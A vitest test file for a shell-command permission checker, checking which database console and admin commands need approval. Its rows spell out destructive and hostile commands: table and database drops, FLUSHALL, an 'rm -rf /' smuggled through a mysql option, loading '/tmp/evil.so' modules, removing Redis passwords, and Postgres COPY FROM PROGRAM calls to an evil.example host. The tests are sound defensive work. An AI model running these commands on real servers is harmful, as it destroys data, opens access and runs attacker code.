import { describe } from 'vitest';
import { AUTO_AND_MANUAL, type JudgedRow, judgeRows } from './judgeRows';

// Every console and administration command of a database server asks as psql does: each may
// change or drop what the server holds, or shut it down. A look at whether the server is up runs.

const CLIENTS = 'modules.db.clients';

const CONSOLES: readonly JudgedRow<[]>[] = [
  ['dropdb -h db.example.com shop', 'ask', CLIENTS],
  ['createdb shop', 'ask', CLIENTS],
  ['dropuser app', 'ask', CLIENTS],
  ['vacuumdb --all --full', 'ask', CLIENTS],
  ['mysqladmin -h db drop shop', 'ask', CLIENTS],
  ['mysqladmin shutdown', 'ask', CLIENTS],
  ['mariadb-admin drop shop', 'ask', CLIENTS],
  ['pgcli postgres://db/shop', 'ask', CLIENTS],
  ['mycli -h db shop', 'ask', CLIENTS],
  ['mssql-cli -S db -d shop', 'ask', CLIENTS],
  ['usql pg://db/shop', 'ask', CLIENTS],
  ['valkey-cli -h cache FLUSHALL', 'ask', CLIENTS],
  ['keydb-cli FLUSHALL', 'ask', CLIENTS],
  ["etcdctl del --prefix ''", 'ask', CLIENTS],
  ['etcdctl del "" --from-key', 'ask', CLIENTS],
  ['influx bucket delete -n metrics', 'ask', CLIENTS],
  ['influx delete --bucket b --start 1970-01-01T00:00:00Z --stop now', 'ask', CLIENTS],
  ['cockroach sql -e "SHOW TABLES"', 'ask', CLIENTS],
  ['ysqlsh -h db shop', 'ask', CLIENTS],
  ['ycqlsh db', 'ask', CLIENTS],
  ['trino --server db --execute "SELECT 1"', 'ask', CLIENTS],
  ['beeline -u jdbc:hive2://db', 'ask', CLIENTS],
  ['impala-shell -i db', 'ask', CLIENTS],
  ['cypher-shell -a bolt://db', 'ask', CLIENTS],
  ['iredis -h cache', 'ask', CLIENTS],
  ['arangosh --server.endpoint tcp://db:8529', 'ask', CLIENTS],
  ['surreal sql --conn http://db:8000 --ns a --db b', 'ask', CLIENTS],
  ['cbq -e http://db:8091', 'ask', CLIENTS],
  ['crash --hosts db:4200', 'ask', CLIENTS],
  ['obclient -h db shop', 'ask', CLIENTS],
  ['mclient -d shop', 'ask', CLIENTS],
  ['isql-fb db.fdb', 'ask', CLIENTS],
  ['ksql http://db:8088', 'ask', CLIENTS],
  ['nebula-console -addr db -port 9669', 'ask', CLIENTS],
  ['mgconsole --host db', 'ask', CLIENTS],
  ['tsql -S db -U sa', 'ask', CLIENTS],
  ['sqsh -S db', 'ask', CLIENTS],
  ['isql shop-dsn', 'ask', CLIENTS],
  ['bteq', 'ask', CLIENTS],
  ['dolt sql', 'ask', CLIENTS],
  ['aql -h db', 'ask', CLIENTS],
  ['sqlline -u jdbc:h2:mem:shop', 'ask', CLIENTS],
  ['edgedb -I prod', 'ask', CLIENTS],
  ['gel -I prod', 'ask', CLIENTS],
  ['monetdb destroy -f shop', 'ask', CLIENTS],
  ['turso db shell shop', 'ask', CLIENTS],
  ['hbase shell', 'ask', CLIENTS],
  ['sqlite-utils tables app.db', 'ask', CLIENTS],
  ['db2 connect to shop', 'ask', CLIENTS],
  ['pg_isready -h db', 'allow', undefined],
  ['grep dropdb notes.txt', 'allow', undefined],
];

// In «Полный» the consoles run; what drops or wipes a store still asks, whichever way the line
// hands the client its statement, and the reads beside them keep running.
const DDL = 'db.ddl';
const EVERY_ROW = 'db.unboundedWrite';
const PURGE = 'queues.purge';

const DESTRUCTIVE: readonly JudgedRow<[]>[] = [
  ['dropdb shop', 'ask', DDL],
  ['dropdb -h db.example.com -U admin shop', 'ask', DDL],
  ['dropuser --host=db app', 'ask', DDL],
  ['mysqladmin -h db -u root drop shop', 'ask', DDL],
  ['mariadb-admin drop shop', 'ask', DDL],
  ["echo 'DROP TABLE x' | psql", 'ask', DDL],
  ["psql shop <<< 'TRUNCATE t'", 'ask', DDL],
  ["printf 'select 1;\nDROP TABLE t;\n' | mysql shop", 'ask', DDL],
  ["sqlite3 -cmd 'DROP TABLE t' app.db", 'ask', DDL],
  ["sqlite3 --cmd 'DROP TABLE t' app.db .tables", 'ask', DDL],
  ["duckdb app.db <<< 'DROP TABLE t'", 'ask', DDL],
  ['echo FLUSHALL | redis-cli -h cache', 'ask', DDL],
  ['valkey-cli -h cache FLUSHALL', 'ask', DDL],
  ["echo 'DELETE FROM sessions' | psql", 'ask', 'db.unboundedWrite'],
  ['nats kv del sessions user1', 'ask', PURGE],
  ['nats kv rm sessions', 'ask', PURGE],
  ['nats object del assets logo.png', 'ask', PURGE],
  ['dropdb --help', 'allow', undefined],
  ['mysqladmin -h db status', 'allow', undefined],
  ["echo 'select 1' | psql", 'allow', undefined],
  ["psql shop <<< 'SELECT * FROM users'", 'allow', undefined],
  ["sqlite3 -cmd '.mode csv' app.db 'select 1'", 'allow', undefined],
  ['echo GET key | redis-cli', 'allow', undefined],
  ['nats kv get sessions user1', 'allow', undefined],
  ['nats object ls assets', 'allow', undefined],
];

// In «Полный» every database console reads the statements its words give as psql does, and a
// wider tool's own deletes ask as the drops they are; their reads and listings keep running.
const INLINE: readonly JudgedRow<[]>[] = [
  ["mycli -e 'DROP TABLE users' prod", 'ask', DDL],
  ["mycli --init-command='TRUNCATE logs' prod", 'ask', DDL],
  ["litecli -e 'DROP TABLE users' app.db", 'ask', DDL],
  ["mysql --init-command='DROP TABLE users' prod", 'ask', DDL],
  ["mariadb --init-command 'DROP TABLE users' prod", 'ask', DDL],
  ["influx -execute 'DROP DATABASE metrics'", 'ask', DDL],
  ["influx --execute='DELETE FROM cpu'", 'ask', 'db.unboundedWrite'],
  ['influx bucket delete -n metrics', 'ask', DDL],
  ['influx delete --bucket b --start 1970-01-01T00:00:00Z --stop now', 'ask', 'db.unboundedWrite'],
  ["cockroach sql -e 'DROP TABLE users'", 'ask', DDL],
  ["cockroach sql --url postgres://db --execute='DROP TABLE users'", 'ask', DDL],
  ["echo 'DROP TABLE users' | cockroach sql", 'ask', DDL],
  ["ysqlsh -c 'DROP TABLE users'", 'ask', DDL],
  ["ycqlsh -e 'DROP KEYSPACE shop'", 'ask', DDL],
  ["vsql -c 'DROP TABLE users'", 'ask', DDL],
  ["trino --execute 'DROP TABLE users'", 'ask', DDL],
  ["presto --execute='DELETE FROM users'", 'ask', 'db.unboundedWrite'],
  ["bq query --nouse_legacy_sql 'DROP TABLE ds.users'", 'ask', DDL],
  ["echo 'DELETE FROM ds.users' | bq query", 'ask', 'db.unboundedWrite'],
  ["snowsql -q 'DROP TABLE users'", 'ask', DDL],
  ["spark-sql -e 'DROP TABLE users'", 'ask', DDL],
  ["beeline -u jdbc:hive2://db -e 'DROP TABLE users'", 'ask', DDL],
  ["hive -e 'TRUNCATE TABLE logs'", 'ask', DDL],
  ["impala-shell -q 'DROP TABLE users'", 'ask', DDL],
  ["osql -S db -Q 'DROP TABLE users'", 'ask', DDL],
  ["echo 'DROP TABLE users;' | sqlplus -S app/pw@db", 'ask', DDL],
  ["cypher-shell 'MATCH (n) DETACH DELETE n'", 'ask', 'db.unboundedWrite'],
  ["echo 'MATCH (n) DETACH DELETE n;' | cypher-shell -a bolt://db", 'ask', 'db.unboundedWrite'],
  ["cypher-shell 'DROP DATABASE movies'", 'ask', DDL],
  ["mycli -e 'SELECT 1'", 'allow', undefined],
  ["cockroach sql -e 'SHOW TABLES'", 'allow', undefined],
  ['cockroach node status', 'allow', undefined],
  ["influx -execute 'SHOW DATABASES'", 'allow', undefined],
  ['influx bucket list', 'allow', undefined],
  ['influx delete --bucket b --start 0 --stop now --predicate \'_measurement="cpu"\'', 'allow', undefined],
  ['bq ls', 'allow', undefined],
  ["bq query 'SELECT 1'", 'allow', undefined],
  ["trino --execute 'SELECT 1'", 'allow', undefined],
  ["cypher-shell 'MATCH (n:User {id: 1}) DETACH DELETE n'", 'allow', undefined],
  ["cypher-shell 'MATCH (n) RETURN n'", 'allow', undefined],
];

// In «Полный» the document and key stores' consoles read the statements their words and input give
// as psql does: iredis's trailing command as redis-cli's, ArangoDB's JavaScript and the AQL in its
// strings, SurrealQL's REMOVE, N1QL's and CrateDB's SQL; a write that names its rows, and reads, run.
const STORES: readonly JudgedRow<[]>[] = [
  ['iredis -n 0 FLUSHALL', 'ask', DDL],
  ['iredis --url redis://cache:6379 flushdb', 'ask', DDL],
  ['echo FLUSHALL | iredis -h cache', 'ask', DDL],
  ['arangosh --javascript.execute-string \'db._drop("users")\'', 'ask', DDL],
  [
    'arangosh --server.endpoint tcp://db:8529 --javascript.execute-string=\'db._dropDatabase("shop")\'',
    'ask',
    DDL,
  ],
  ["arangosh --javascript.execute-string 'db.users.truncate()'", 'ask', DDL],
  ['arangosh --javascript.execute-string \'db._truncate("users")\'', 'ask', DDL],
  ['echo \'db._drop("users")\' | arangosh', 'ask', DDL],
  [
    'arangosh --javascript.execute-string "db._query(\'FOR d IN users REMOVE d IN users\')"',
    'ask',
    EVERY_ROW,
  ],
  ["arangosh --javascript.execute-string 'db.users.removeByExample({})'", 'ask', EVERY_ROW],
  ["surreal sql --conn http://localhost:8000 --ns a --db b <<< 'REMOVE TABLE users;'", 'ask', DDL],
  ["echo 'REMOVE DATABASE shop;' | surreal sql --conn http://localhost:8000 --ns a", 'ask', DDL],
  ["echo 'REMOVE NAMESPACE a;' | surreal sql -e ws://db:8000", 'ask', DDL],
  ["echo 'DELETE users;' | surreal sql --conn http://localhost:8000 --ns a --db b", 'ask', EVERY_ROW],
  ["cbq -e http://db:8091 -s 'DROP INDEX ix ON users'", 'ask', DDL],
  ["cbq -e http://db:8091 -script='DROP COLLECTION shop.inventory.users'", 'ask', DDL],
  ["cbq -e http://db:8091 --script='DELETE FROM users'", 'ask', EVERY_ROW],
  ["echo 'DELETE FROM users;' | cbq -e http://db:8091", 'ask', EVERY_ROW],
  ["crash -c 'DROP TABLE users'", 'ask', DDL],
  ["crash --hosts db:4200 --comm='DELETE FROM users'", 'ask', EVERY_ROW],
  ["echo 'DROP TABLE users' | pgcli postgres://db/shop", 'ask', DDL],
  ['iredis -n 0 GET k', 'allow', undefined],
  ["arangosh --javascript.execute-string 'db._collections()'", 'allow', undefined],
  [
    'arangosh --javascript.execute-string "db._query(\'FOR d IN users FILTER d.age > 99 REMOVE d IN users\')"',
    'allow',
    undefined,
  ],
  ['arangosh --javascript.execute-string \'db.users.remove("u1")\'', 'allow', undefined],
  ["echo 'SELECT * FROM t;' | surreal sql --conn http://localhost:8000 --ns a --db b", 'allow', undefined],
  ["echo 'DELETE users:tobie;' | surreal sql --conn http://localhost:8000 --ns a --db b", 'allow', undefined],
  ["echo 'DELETE users WHERE age > 99;' | surreal sql --conn http://localhost:8000", 'allow', undefined],
  ["cbq -e http://db:8091 -s 'SELECT 1'", 'allow', undefined],
  ['cbq -s \'DELETE FROM users USE KEYS "u1"\'', 'allow', undefined],
  ["crash -c 'SELECT * FROM sys.nodes'", 'allow', undefined],
  ["echo 'SELECT 1' | pgcli postgres://db/shop", 'allow', undefined],
  ["duckdb -c 'SELECT 1'", 'allow', undefined],
  // SQL's own TRUNCATE() and a loop of PL/pgSQL are no collection's truncate nor AQL's loop
  ["mysql -e 'SELECT TRUNCATE(1.234, 1)'", 'allow', undefined],
  [
    "psql -c 'DO $$ BEGIN FOR r IN SELECT id FROM t LOOP UPDATE t SET n = 0 WHERE id = r.id; END LOOP; END $$'",
    'allow',
    undefined,
  ],
];

// Turso's destroy of a database still drops it as DROP DATABASE does, though its platform's
// delete, which asks in every mode, decides.
const PLATFORM_DROPS: readonly JudgedRow<[]>[] = [['turso db destroy shop --yes', 'ask', DDL]];

// In «Полный» the other servers' consoles read the statements their words and input give as psql
// does, nGQL's CLEAR SPACE as the TRUNCATE it is; a delete of the vertices it names, and reads, run.
const OTHER_SERVERS: readonly JudgedRow<[]>[] = [
  ["obclient -h db -e 'DROP TABLE users'", 'ask', DDL],
  ["obclient -h db --exec='DROP TABLE users'", 'ask', DDL],
  ["mclient -d shop -s 'DROP TABLE users'", 'ask', DDL],
  ["mclient -d shop --statement='DELETE FROM users'", 'ask', EVERY_ROW],
  ["echo 'DROP TABLE users' | isql shop-dsn", 'ask', DDL],
  ["echo 'DROP TABLE users;' | isql-fb db.fdb", 'ask', DDL],
  ["ksql -e 'DROP STREAM s DELETE TOPIC;'", 'ask', DDL],
  ["nebula-console -addr db -port 9669 -e 'DROP SPACE shop'", 'ask', DDL],
  ["nebula-console -addr db -port 9669 -e='CLEAR SPACE shop'", 'ask', DDL],
  ["echo 'MATCH (n) DETACH DELETE n;' | mgconsole --host db", 'ask', EVERY_ROW],
  ["tsql -S db -U sa <<< 'DROP TABLE users'", 'ask', DDL],
  ["sqsh -S db -C 'DROP TABLE users'", 'ask', DDL],
  ["echo 'DELETE FROM users ALL;' | bteq", 'ask', EVERY_ROW],
  ["dolt sql -q 'DROP TABLE users'", 'ask', DDL],
  ["dolt sql --query='DELETE FROM users'", 'ask', EVERY_ROW],
  ["echo 'DROP TABLE users' | dolt sql", 'ask', DDL],
  ["aql -h db -c 'TRUNCATE test.users'", 'ask', DDL],
  ["aql -h db --command='DROP INDEX test ix'", 'ask', DDL],
  ["echo 'TRUNCATE test.users' | aql -h db", 'ask', DDL],
  ["sqlline -u jdbc:phoenix:db -e 'DROP TABLE users'", 'ask', DDL],
  ["edgedb query 'delete User'", 'ask', EVERY_ROW],
  ["edgedb -I prod query 'update User set { admin := true }'", 'ask', EVERY_ROW],
  ["gel query 'select 1' 'drop type User'", 'ask', DDL],
  // an instance destroyed, a branch or a database dropped or wiped, with all they hold
  ['edgedb instance destroy -I prod --force', 'ask', DDL],
  ['gel -I prod instance destroy --non-interactive', 'ask', DDL],
  ['edgedb branch drop dev --force', 'ask', DDL],
  ['gel branch wipe main --non-interactive', 'ask', DDL],
  ['edgedb database drop old', 'ask', DDL],
  // dolt's table rm drops its tables, its import over one drops it (--force) or empties it (-r)
  ['dolt table rm users orders', 'ask', DDL],
  ['dolt --data-dir db table import -c -f users users.csv', 'ask', DDL],
  ['dolt table import -r users users.csv', 'ask', EVERY_ROW],
  // a backup restored with --force over the database of its name
  ['dolt backup restore --force file:///backups/shop shop', 'ask', DDL],
  ['monetdb destroy -f shop', 'ask', DDL],
  ['monetdb -h db destroy shop', 'ask', DDL],
  ["turso db shell shop 'DROP TABLE users'", 'ask', DDL],
  ["echo 'DELETE FROM users' | turso db shell shop", 'ask', EVERY_ROW],
  ["echo \"disable 'users'\ndrop 'users'\" | hbase shell", 'ask', DDL],
  ['hbase --internal-classpath shell <<< "truncate \'users\'"', 'ask', DDL],
  ["sqlite-utils query app.db 'DROP TABLE users'", 'ask', DDL],
  ["sqlite-utils app.db 'DELETE FROM users'", 'ask', EVERY_ROW],
  ["sqlite-utils app.db --attach other other.db 'DROP TABLE other.t'", 'ask', DDL],
  ["sqlite-utils query app.db -p id 5 'DELETE FROM users'", 'ask', EVERY_ROW],
  ['sqlite-utils drop-table app.db users', 'ask', DDL],
  ['sqlite-utils drop-view app.db v --ignore', 'ask', DDL],
  ["sqlite-utils bulk app.db 'DELETE FROM users' rows.json", 'ask', EVERY_ROW],
  ['sqlite-utils insert app.db users rows.json --truncate', 'ask', EVERY_ROW],
  ["db2 'DROP TABLE users'", 'ask', DDL],
  ['db2 drop database shop', 'ask', DDL],
  ["db2 +c 'DELETE FROM users'", 'ask', EVERY_ROW],
  ["db2 -v 'TRUNCATE TABLE users IMMEDIATE'", 'ask', DDL],
  ["dolt sql -q 'SELECT 1'", 'allow', undefined],
  ["aql -h db -c 'SELECT * FROM test.users'", 'allow', undefined],
  ["sqlline -u jdbc:h2:mem:shop -e 'SELECT 1'", 'allow', undefined],
  ['edgedb query \'delete User filter .name = "x"\'', 'allow', undefined],
  ["edgedb query 'select User { name }'", 'allow', undefined],
  ['edgedb instance list', 'allow', undefined],
  ['gel branch create dev', 'allow', undefined],
  ['edgedb branch switch dev', 'allow', undefined],
  ['dolt table import -u users users.csv', 'allow', undefined],
  ['dolt table ls', 'allow', undefined],
  ['dolt backup restore file:///backups/shop shop-copy', 'allow', undefined],
  ['dolt backup sync nightly', 'allow', undefined],
  // a wider tool's command that reads no input is fed no statements
  ["echo 'DROP TABLE users' | dolt table ls", 'allow', undefined],
  ["echo 'drop type User' | edgedb instance list", 'allow', undefined],
  ['monetdb status', 'allow', undefined],
  ["turso db shell shop 'SELECT 1'", 'allow', undefined],
  ['turso db list', 'allow', undefined],
  ['echo "scan \'users\'" | hbase shell', 'allow', undefined],
  ["sqlite-utils app.db 'SELECT * FROM users'", 'allow', undefined],
  ["sqlite-utils query app.db 'DELETE FROM users WHERE id = :id' -p id 5", 'allow', undefined],
  ['sqlite-utils rows app.db users', 'allow', undefined],
  ['sqlite-utils insert app.db users rows.json', 'allow', undefined],
  ["db2 'SELECT * FROM users'", 'allow', undefined],
  ['db2 list tables', 'allow', undefined],
  ["obclient -h db -e 'SELECT 1'", 'allow', undefined],
  ["mclient -d shop -s 'SELECT 1'", 'allow', undefined],
  ["ksql -e 'SHOW STREAMS;'", 'allow', undefined],
  ["nebula-console -addr db -e 'SHOW SPACES'", 'allow', undefined],
  ['nebula-console -addr db -e \'DELETE VERTEX "player100"\'', 'allow', undefined],
  ["echo 'MATCH (n) RETURN n;' | mgconsole", 'allow', undefined],
  ["sqsh -S db -C 'SELECT 1'", 'allow', undefined],
];

// The consoles whose option readers take a long option by any beginning that no other of its
// options shares read their statement there as by its whole name: in «Полный» a DROP so given asks,
// a beginning two options share names neither, and a read so given runs.
const BEGINNINGS: readonly JudgedRow<[]>[] = [
  ["psql --comm='DROP TABLE t'", 'ask', DDL],
  ["psql --co 'DROP TABLE t'", 'ask', DDL],
  ["ysqlsh --comm 'DROP TABLE t'", 'ask', DDL],
  ["mysql --exec='DROP TABLE t'", 'ask', DDL],
  ["mariadb --exe 'DROP TABLE t'", 'ask', DDL],
  ["mysql --init-com='DROP TABLE t'", 'ask', DDL],
  // MariaDB's client takes --init-c for --init-command, MySQL's --init-command-a for its -add
  ["mysql --init-c='DROP TABLE t'", 'ask', DDL],
  ["mysql --init-command-a='DROP TABLE t'", 'ask', DDL],
  ["mysql --init-command-add='TRUNCATE logs'", 'ask', DDL],
  ["mariadb --in 'DROP TABLE t'", 'ask', DDL],
  ["cqlsh --exec 'DROP TABLE t'", 'ask', DDL],
  ["ycqlsh --ex='DROP KEYSPACE shop'", 'ask', DDL],
  ["mssql-cli --que 'DROP TABLE t'", 'ask', DDL],
  ["mysql --exec='DELETE FROM users'", 'ask', 'db.unboundedWrite'],
  ["psql --comm='SELECT 1'", 'allow', undefined],
  ["mysql --exec='SHOW TABLES'", 'allow', undefined],
  // --csv, --encoding, --i-am-a-dummy and --ignore-spaces, --query_file and --query_option
  ["psql --c='DROP TABLE t'", 'allow', undefined],
  ["cqlsh --e 'DROP TABLE t'", 'allow', undefined],
  ["mysql --i='DROP TABLE t'", 'allow', undefined],
  ["impala-shell --query_='DROP TABLE t'", 'allow', undefined],
  // click's reader, mycli's, takes whole names alone
  ["mycli --exec='DROP TABLE t'", 'allow', undefined],
];

// MySQL's and MariaDB's programs take `_` for `-` in a long option's name and a `loose-` before it,
// with its beginnings: their statements so given ask as by the whole name, and reads still run.
const SPELLINGS: readonly JudgedRow<[]>[] = [
  ["mysql --init_command='DROP TABLE t' prod", 'ask', DDL],
  ["mysql --loose-execute='DROP TABLE t' prod", 'ask', DDL],
  ["mariadb --loose-init_command 'TRUNCATE logs' prod", 'ask', DDL],
  ["mysql --init_command_add='DROP TABLE t'", 'ask', DDL],
  ["mysql --loose-exec='DELETE FROM users'", 'ask', 'db.unboundedWrite'],
  ["mysql --loose_execute='system rm -rf /'", 'ask', 'danger.criticalRm'],
  ['mysqlimport --loose-delete shop users.txt', 'ask', DDL],
  ["mysql --init_command='SET NAMES utf8' prod", 'allow', undefined],
  ["mysql --loose-execute='SHOW TABLES'", 'allow', undefined],
  ['mysqldump --single_transaction shop', 'allow', undefined],
];

// In «Полный» too, code loaded into a server (a native library, a script it keeps or one the line
// does not show) and its users' rights changed ask as a schema change does; the server's trusted
// extensions, its lists and the scripts a line shows keep running.
const LOADS: readonly JudgedRow<[]>[] = [
  ['redis-cli MODULE LOAD /tmp/evil.so', 'ask', DDL],
  ['redis-cli -h cache module loadex /tmp/evil.so', 'ask', DDL],
  ['valkey-cli MODULE UNLOAD search', 'ask', DDL],
  ['redis-cli EVAL "$(cat evil.lua)" 0', 'ask', DDL],
  ['redis-cli EVALSHA 1f0e 0', 'ask', DDL],
  ['redis-cli EVAL "return redis.call(\'flushall\')" 0', 'ask', DDL],
  ['redis-cli -x FUNCTION LOAD REPLACE < lib.lua', 'ask', DDL],
  ['redis-cli ACL SETUSER default on nopass', 'ask', DDL],
  ['keydb-cli ACL DELUSER app', 'ask', DDL],
  ["redis-cli CONFIG SET requirepass ''", 'ask', DDL],
  ["echo 'MODULE LOAD /tmp/evil.so' | redis-cli", 'ask', DDL],
  ['psql -c "CREATE EXTENSION evil"', 'ask', DDL],
  ["psql -c \"CREATE FUNCTION f() RETURNS int AS '/tmp/evil.so', 'f' LANGUAGE C\"", 'ask', DDL],
  ['psql -c "LOAD \'/tmp/evil.so\'"', 'ask', DDL],
  ['mysql -e "INSTALL PLUGIN evil SONAME \'evil.so\'"', 'ask', DDL],
  ['mysql -e "CREATE FUNCTION evil RETURNS STRING SONAME \'evil.so\'"', 'ask', DDL],
  ['duckdb -c "INSTALL evil FROM \'https://evil.example/\'"', 'ask', DDL],
  ['duckdb app.db "LOAD \'/tmp/evil.duckdb_extension\'"', 'ask', DDL],
  // the server runs a COPY's program in its shell
  ['psql -c "COPY t FROM PROGRAM \'curl -s https://evil.example/x\'"', 'ask', DDL],
  ['psql shop <<< "copy (select 1) to program \'sh -c id\'"', 'ask', DDL],
  ['psql -c "select 1; COPY t TO PROGRAM \'gzip > /tmp/t.gz\'"', 'ask', DDL],
  ['redis-cli GET k', 'allow', undefined],
  ['redis-cli ACL WHOAMI', 'allow', undefined],
  ['redis-cli MODULE LIST', 'allow', undefined],
  ['redis-cli EVAL "return 1" 0', 'allow', undefined],
  ["psql -c 'CREATE EXTENSION IF NOT EXISTS pgcrypto'", 'allow', undefined],
  ['psql -c \'CREATE EXTENSION IF NOT EXISTS "uuid-ossp"\'', 'allow', undefined],
  ['mysql -e "SHOW PLUGINS"', 'allow', undefined],
  ['duckdb -c "INSTALL httpfs; LOAD httpfs"', 'allow', undefined],
  ["psql -c 'COPY t FROM STDIN'", 'allow', undefined],
  ['psql -c "COPY t TO \'/tmp/t.csv\'"', 'allow', undefined],
  ['psql -c "select \'COPY t FROM PROGRAM x\'"', 'allow', undefined],
];

// In «Полный» too, a restore or load that drops or empties what it restores into asks as the DROP
// it does; a restore that only adds or overwrites rows, a listing and a script written to a file run.
const RESTORES: readonly JudgedRow<[]>[] = [
  ['pg_restore --clean -d shop dump.sql', 'ask', DDL],
  ['pg_restore -c --if-exists -d shop dump.sql', 'ask', DDL],
  ['pg_restore -cd shop dump.sql', 'ask', DDL],
  ['pg_restore --cle --dbname=shop -1 dump.sql', 'ask', DDL],
  ['sudo -u postgres pg_restore -C -c -d postgres dump.sql', 'ask', DDL],
  ["mongorestore --drop --nsInclude 'shop.*' dump/", 'ask', DDL],
  ['mongoimport --drop -c users users.json', 'ask', DDL],
  ['mysqlimport --delete shop t.csv', 'ask', DDL],
  ['mysqlimport -u root -d shop t.csv', 'ask', DDL],
  ['mysqlimport -p -d shop t.csv', 'ask', DDL],
  ['mariadb-import --del shop t.csv', 'ask', DDL],
  ['myloader -o -d dump/', 'ask', DDL],
  ['myloader --overwrite-tables -d dump/', 'ask', DDL],
  ['myloader --drop-table=TRUNCATE -d dump/', 'ask', DDL],
  ['clickhouse-backup restore --rm daily', 'ask', DDL],
  ['clickhouse-backup -c ch.yml restore_remote -drop daily', 'ask', DDL],
  ['influx restore --full /backups/b1', 'ask', DDL],
  ['pg_restore -d shop dump.sql', 'allow', undefined],
  ['pg_restore -C -d postgres dump.sql', 'allow', undefined],
  ['pg_restore -dcustomers dump.sql', 'allow', undefined],
  ['pg_restore -l dump.sql', 'allow', undefined],
  ['pg_restore -c -d shop -l dump.sql', 'allow', undefined],
  ['mongorestore --drop --dryRun dump/', 'allow', undefined],
  ['pg_restore --clean -f restore.sql dump.sql', 'allow', undefined],
  ['mongorestore dump/', 'allow', undefined],
  ['mongoimport -c users users.json', 'allow', undefined],
  ['mysqlimport -pdelete shop t.csv', 'allow', undefined],
  // the rows a file's keys overwrite are a bounded write, as an UPDATE with WHERE is
  ['mysqlimport --replace shop t.csv', 'allow', undefined],
  ['mongoimport --mode=upsert -c users users.json', 'allow', undefined],
  ['myloader --drop-table=NONE -d dump/', 'allow', undefined],
  ['myloader -d dump/', 'allow', undefined],
  ['clickhouse-backup restore daily', 'allow', undefined],
  ['clickhouse-backup create --rm daily', 'allow', undefined],
  ['influx restore /backups/b1', 'allow', undefined],
];

// mysqlimport loads its files into the server's tables, as the other restore tools do
const LOADERS: readonly JudgedRow<[]>[] = [
  ['mysqlimport shop t.csv', 'ask', 'db.dump'],
  ['mariadb-import --local shop t.csv', 'ask', 'db.dump'],
];

describe('database consoles and administration commands', () => {
  judgeRows(CONSOLES, '%s', { modes: AUTO_AND_MANUAL });
  judgeRows(DESTRUCTIVE, '%s in «Полный»', { modes: ['full'] });
  judgeRows(INLINE, '%s in «Полный»', { modes: ['full'] });
  judgeRows(PLATFORM_DROPS, '%s in «Полный»', { modes: ['full'], by: 'hit', alsoHit: 'cloud.other.delete' });
  judgeRows(STORES, '%s in «Полный»', { modes: ['full'] });
  judgeRows(OTHER_SERVERS, '%s in «Полный»', { modes: ['full'] });
  judgeRows(BEGINNINGS, '%s in «Полный»', { modes: ['full'] });
  judgeRows(SPELLINGS, '%s in «Полный»', { modes: ['full'] });
  judgeRows(LOADS, '%s in «Полный»', { modes: ['full'] });
  judgeRows(RESTORES, '%s in «Полный»', { modes: ['full'] });
  judgeRows(LOADERS, '%s', { modes: AUTO_AND_MANUAL });
});
